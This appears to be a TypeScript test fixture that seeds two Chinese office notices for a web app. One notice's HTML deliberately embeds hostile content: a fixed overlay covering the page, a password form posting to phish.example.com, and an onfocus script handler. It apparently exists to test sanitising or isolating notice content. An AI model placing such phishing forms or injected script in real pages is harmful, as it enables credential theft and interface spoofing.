import { FILES_BASE } from './articles.ts';

/** A system notice as the server answers it; "{{files}}" in the HTML stands for the stand-in's files. */
export interface SeedNotice {
  noticeId: string;
  noticeTitle: string;
  /** "1" notice, "2" announcement */
  noticeType: string;
  noticeContent: string;
  status: string;
  createBy: string;
  createTime: string;
  updateTime: string;
}

export const seedNotices: SeedNotice[] = [
  {
    noticeId: '12',
    noticeTitle: '关于元旦放假安排的通知',
    noticeType: '1',
    noticeContent: [
      '<p>各位同事：根据国家规定，元旦放假1天，1月1日（周五）休息。</p>',
      `<p><img src="${FILES_BASE}/article_picture.svg" alt="放假日历" width="600" height="300"></p>`,
      '<p>假期前请关闭办公室电源，<a href="https://notice.example.com/holiday">查看值班表</a>。</p>',
      // Page content that tries to cover the app; it must stay inside the notice's own box.
      '<div style="position:fixed;top:0;left:0;right:0;height:48px;background:#c00;color:#fff">限时活动</div>',
      '<form action="https://phish.example.com"><input name="password" autofocus onfocus="window.__articleScript=\'input\'"><button>提交</button></form>',
    ].join(''),
    status: '0',
    createBy: 'admin',
    createTime: '2026-12-20 08:30:00',
    updateTime: '2026-12-20 09:15:00',
  },
  {
    noticeId: '88',
    noticeTitle: '年终考勤核对提醒',
    noticeType: '1',
    noticeContent: '<p>请于12月31日前在“考勤统计”中核对本月考勤。</p>',
    status: '0',
    createBy: 'admin',
    createTime: '2026-12-18 09:00:00',
    updateTime: '2026-12-18 09:00:00',
  },
];
